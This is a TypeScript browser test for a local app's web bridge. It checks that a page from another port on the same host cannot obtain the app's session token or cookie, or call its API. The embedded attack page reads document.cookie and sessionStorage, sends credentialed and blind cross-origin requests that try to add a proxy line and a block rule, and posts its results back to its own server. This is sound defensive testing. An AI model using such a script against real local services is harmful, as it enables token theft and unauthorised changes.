// The page's credential belongs to its own origin. Another web server on this host (another
// port) gets the user's browser to load its page after the program's page was opened: it must
// receive no cookie or token, and its script must not reach a single method, not even with the
// token in hand.

import { readFileSync } from "node:fs";
import { createServer, type IncomingHttpHeaders, type Server } from "node:http";
import { afterAll, beforeAll, expect, it } from "vitest";
import { apiCall, pageToken, shoot, startEnv, stopEnv, watch, type Env } from "./harness";

let env: Env;
let other: Server | undefined;

beforeAll(async () => {
  env = await startEnv();
});

afterAll(async () => {
  await new Promise<void>((r) => (other ? other.close(() => r()) : r()));
  await stopEnv(env);
});

interface Seen {
  url: string;
  headers: IncomingHttpHeaders;
}

// What the other server's page tries against the program's bridge, and reports back home.
function attackPage(bridge: string, leaked: string): string {
  const script = `
const bridge = ${JSON.stringify(bridge)};
const leaked = ${JSON.stringify(leaked)};
const out = { cookie: document.cookie, storage: sessionStorage.getItem("velk.token") };
async function attempt(name, f) {
  try { out[name] = await f(); } catch (e) { out[name] = "refused: " + e.name; }
}
const json = { "Content-Type": "application/json" };
(async () => {
  await attempt("read ExportLines", async () => {
    const r = await fetch(bridge + "/api/ExportLines", { method: "POST", headers: json, body: "[[1], \\"text\\"]", credentials: "include" });
    return r.status + " " + (await r.text());
  });
  await attempt("leaked token", async () => {
    const r = await fetch(bridge + "/api/Lines", { method: "POST", headers: { ...json, "X-Velk-Token": leaked }, body: "[]" });
    return r.status + " " + (await r.text());
  });
  await attempt("events", async () => {
    const r = await fetch(bridge + "/api/events", { credentials: "include" });
    return r.status + " " + r.type;
  });
  await attempt("blind AddLines", async () => {
    const r = await fetch(bridge + "/api/AddLines", { method: "POST", mode: "no-cors", credentials: "include", headers: { "Content-Type": "text/plain" }, body: JSON.stringify(["198.51.100.9:1080"]) });
    return r.type;
  });
  await attempt("blind SetRule", async () => {
    const r = await fetch(bridge + "/api/SetRule", { method: "POST", mode: "no-cors", credentials: "include", body: JSON.stringify(["evil.exe", "block"]) });
    return r.type;
  });
  await fetch("/report", { method: "POST", body: JSON.stringify(out) });
})();
`;
  return `<!DOCTYPE html><html><head><title>another local server</title></head><body><p>elsewhere</p><script>${script}</script></body></html>`;
}

it("keeps the credential to the page's own origin", async () => {
  const context = await env.browser.newContext({ viewport: { width: 1080, height: 720 } });
  const page = await context.newPage();
  const problems = watch(page);
  await page.goto(env.uiURL);
  await expect.poll(() => page.locator("#boot").count(), { timeout: 8000 }).toBe(0);
  await expect.poll(() => page.locator("#tb-version").textContent()).toMatch(/^v\d/);
  const base = `http://127.0.0.1:${new URL(env.uiURL).port}`;
  const token = new URL(env.uiURL).searchParams.get("token") ?? "";
  expect(token).toMatch(/^[0-9a-f]{32}$/);
  // The address bar lost the token; the tab keeps it; no cookie exists for any address.
  expect(page.url()).toBe(`${base}/`);
  expect(await pageToken(page)).toBe(token);
  expect(await context.cookies()).toEqual([]);

  // A reload of the tab still works: the token survives in the tab.
  await page.reload();
  await expect.poll(() => page.locator("#boot").count(), { timeout: 8000 }).toBe(0);
  await expect.poll(() => page.locator("#tb-version").textContent()).toMatch(/^v\d/);
  expect(await apiCall(page, "Lines")).toEqual([]);
  // A saved file still reaches the browser's downloads, fetched with the header.
  await expect.poll(() => page.locator("#log").textContent()).toContain("加速内核已就绪");
  const saved = page.waitForEvent("download");
  await page.locator("#log-export").click();
  const file = await saved;
  expect(file.suggestedFilename()).toBe("velk-events.txt");
  expect(readFileSync(await file.path(), "utf8")).toContain("加速内核已就绪");

  // The other server, on another port of the same host.
  const seen: Seen[] = [];
  let report: Record<string, unknown> | undefined;
  other = createServer((req, res) => {
    seen.push({ url: req.url ?? "", headers: req.headers });
    if (req.url === "/report") {
      let body = "";
      req.on("data", (b: Buffer) => (body += b.toString()));
      req.on("end", () => {
        report = JSON.parse(body) as Record<string, unknown>;
        res.end();
      });
      return;
    }
    res.writeHead(200, { "Content-Type": "text/html; charset=utf-8" });
    res.end(attackPage(base, token));
  });
  await new Promise<void>((r) => other!.listen(0, "127.0.0.1", r));
  const otherURL = `http://127.0.0.1:${(other.address() as { port: number }).port}/`;
  const evil = await context.newPage();
  const answered: string[] = [];
  evil.on("response", (r) => {
    if (r.url().startsWith(base)) answered.push(`${r.status()} ${new URL(r.url()).pathname}`);
  });
  await evil.goto(otherURL);
  await expect.poll(() => report, { timeout: 20_000 }).toBeDefined();
  expect(problems).toEqual([]);
  // The same tab, sent elsewhere and back, hands nothing over either.
  await page.goto(otherURL);
  await expect.poll(() => seen.filter((s) => s.url === "/report").length, { timeout: 20_000 }).toBe(2);
  await shoot(evil, "origin-other-server");

  // Nothing of the program's credential reached the other server.
  for (const s of seen) {
    expect(s.headers.cookie, s.url).toBeUndefined();
    expect(JSON.stringify(s), s.url).not.toContain(token);
  }
  expect(report).toMatchObject({
    cookie: "",
    storage: null,
    "read ExportLines": "refused: TypeError",
    "leaked token": "refused: TypeError",
    events: "refused: TypeError",
    "blind AddLines": "opaque",
    "blind SetRule": "opaque",
  });

  // The blind calls reached the bridge and were refused; they changed nothing.
  expect(answered.sort()).toEqual(["403 /api/AddLines", "403 /api/SetRule"]);
  const atReturn = problems.length;
  await page.goto(`${base}/`);
  await expect.poll(() => page.locator("#boot").count(), { timeout: 8000 }).toBe(0);
  expect(await apiCall(page, "Lines")).toEqual([]);
  expect(await apiCall(page, "Rules")).toEqual([]);
  expect(problems.slice(atReturn)).toEqual([]);
  await context.close();

  // A tab without the printed address (a bookmark, another browser window) gets the page, which
  // says what to do, and nothing else.
  const bare = await env.browser.newContext();
  const stranger = await bare.newPage();
  await stranger.goto(`${base}/`);
  // The splash stays and says it, instead of opening onto a dashboard nothing can fill.
  await expect.poll(() => stranger.locator("#boot .boot-line").textContent(), { timeout: 10_000 }).toBe(
    "此页面已失效：请打开程序启动时打印的地址",
  );
  expect(await stranger.locator("#boot .boot-bar").isVisible()).toBe(false);
  expect(await stranger.locator("#app").getAttribute("inert")).not.toBeNull();
  expect(await stranger.locator("#log").textContent()).toContain("此页面已失效：请打开程序启动时打印的地址");
  await shoot(stranger, "origin-no-token");
  await bare.close();
});
